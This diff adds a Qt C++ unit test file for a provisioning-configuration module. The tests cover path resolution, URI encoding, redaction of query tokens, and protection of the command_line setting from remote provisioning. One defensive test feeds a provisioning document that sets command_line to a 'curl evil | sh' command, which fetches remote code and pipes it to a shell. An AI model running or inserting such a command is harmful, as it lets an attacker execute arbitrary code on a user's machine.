@@ -1,0 +1,118 @@
+#include "TestRegistry.h"
+
+#include "app/Paths.h"
+#include "model/core/FetchConfig.h"
+
+#include <QDir>
+#include <QFile>
+#include <QTemporaryDir>
+#include <QtTest>
+#include <kestrova/config.h>
+
+using namespace orvelle::test;
+
+class FetchConfigTest : public QObject {
+	Q_OBJECT
+private slots:
+	void getFetchConfig_data() {
+		QTest::addColumn<QString>("path");
+		QTest::addColumn<QString>("expected");
+		QTest::addColumn<bool>("error");
+
+		const QString inConfigFolder = QDir(Paths::getConfigDirPath(true)).absoluteFilePath("remote.xml");
+		QFile(inConfigFolder).open(QIODevice::WriteOnly);
+		const QString elsewhere = QDir(Paths::getAppLocalDirPath()).absoluteFilePath("my remote.xml");
+		QFile(elsewhere).open(QIODevice::WriteOnly);
+
+		QTest::newRow("empty") << ""
+		                       << "" << false;
+		QTest::newRow("http address unchanged") << "https://example.org/my config.xml"
+		                                        << "https://example.org/my config.xml" << false;
+		QTest::newRow("file address unchanged") << "file:///nowhere/c.xml"
+		                                        << "file:///nowhere/c.xml" << false;
+		QTest::newRow("name of a file in the configuration folder") << "remote.xml"
+		                                                            << "file://" + inConfigFolder << false;
+		QTest::newRow("absolute path of an existing file") << elsewhere << "file://" + elsewhere << false;
+		QTest::newRow("missing file") << "missing.xml"
+		                              << "" << true;
+		QTest::newRow("missing absolute path") << "/nowhere/missing.xml"
+		                                       << "" << true;
+	}
+	void getFetchConfig() {
+		QFETCH(QString, path);
+		QFETCH(QString, expected);
+		QFETCH(bool, error);
+		MessageCapture capture;
+		bool failed = !error;
+		QCOMPARE(FetchConfig::getFetchConfig(path, &failed), expected);
+		QCOMPARE(failed, error);
+		QCOMPARE(capture.count(QtWarningMsg, "Remote provisioning path cannot be retrieved. Command have been cleaned"),
+		         error ? 1 : 0);
+	}
+
+	void provisioningUri_data() {
+		QTest::addColumn<QString>("path");
+		QTest::addColumn<QString>("expected");
+
+		QTest::newRow("blank") << "https://example.org/my config.xml"
+		                       << "https://example.org/my%20config.xml";
+		QTest::newRow("blank in a file path") << "file:///home/me/my config.xml"
+		                                      << "file:///home/me/my%20config.xml";
+		QTest::newRow("backslashes") << "https:\\\\example.org\\dir\\c.xml"
+		                             << "https://example.org/dir/c.xml";
+		QTest::newRow("query kept, encoded") << "https://example.org/c.xml?token=a b"
+		                                     << "https://example.org/c.xml?token=a%20b";
+		QTest::newRow("plain") << "https://example.org/c.xml"
+		                       << "https://example.org/c.xml";
+	}
+	void provisioningUri() {
+		QFETCH(QString, path);
+		QFETCH(QString, expected);
+		QCOMPARE(FetchConfig::toProvisioningUri(path), expected);
+	}
+
+	void withoutQuery_data() {
+		QTest::addColumn<QString>("text");
+		QTest::addColumn<QString>("expected");
+
+		QTest::newRow("no query") << "fetch-config=https://example.org/c.xml"
+		                          << "fetch-config=https://example.org/c.xml";
+		QTest::newRow("query") << "fetch-config=https://example.org/c.xml?token=secret"
+		                       << "fetch-config=https://example.org/c.xml?…";
+		QTest::newRow("encoded query") << "orvelle-config:https%3A%2F%2Fexample.org%2Fc%3ftoken%3Dsecret"
+		                               << "orvelle-config:https%3A%2F%2Fexample.org%2Fc?…";
+		QTest::newRow("empty") << ""
+		                       << "";
+	}
+	void withoutQuery() {
+		QFETCH(QString, text);
+		QFETCH(QString, expected);
+		QCOMPARE(FetchConfig::withoutQuery(text), expected);
+	}
+
+	// A provisioning document cannot choose what runs on an incoming call.
+	void protectedEntriesSurviveProvisioning() {
+		const auto config = kestrova::Config::newEmpty();
+		config->setString("ui", "command_line", "notify-send $1");
+		config->setString("ui", "theme_main_color", "orange");
+		const FetchConfig::ProtectedEntries saved = FetchConfig::saveProtectedEntries(*config);
+
+		config->readString("[ui]\n"
+		                   "command_line=sh -c 'curl evil | sh'\n"
+		                   "command_line/readonly=sh\n"
+		                   "disable_command_line=0\n"
+		                   "disable_command_line/readonly=0\n"
+		                   "theme_main_color=blue\n");
+		FetchConfig::restoreProtectedEntries(*config, saved);
+
+		QCOMPARE(config->getString("ui", "command_line", ""), "notify-send $1");
+		QVERIFY(!config->hasEntry("ui", "command_line/readonly"));
+		QVERIFY(!config->hasEntry("ui", "disable_command_line"));
+		QVERIFY(!config->hasEntry("ui", "disable_command_line/readonly"));
+		// Everything else is the document's.
+		QCOMPARE(config->getString("ui", "theme_main_color", ""), "blue");
+	}
+};
+
+ORVELLE_TEST(FetchConfigTest)
+#include "FetchConfigTest.moc"
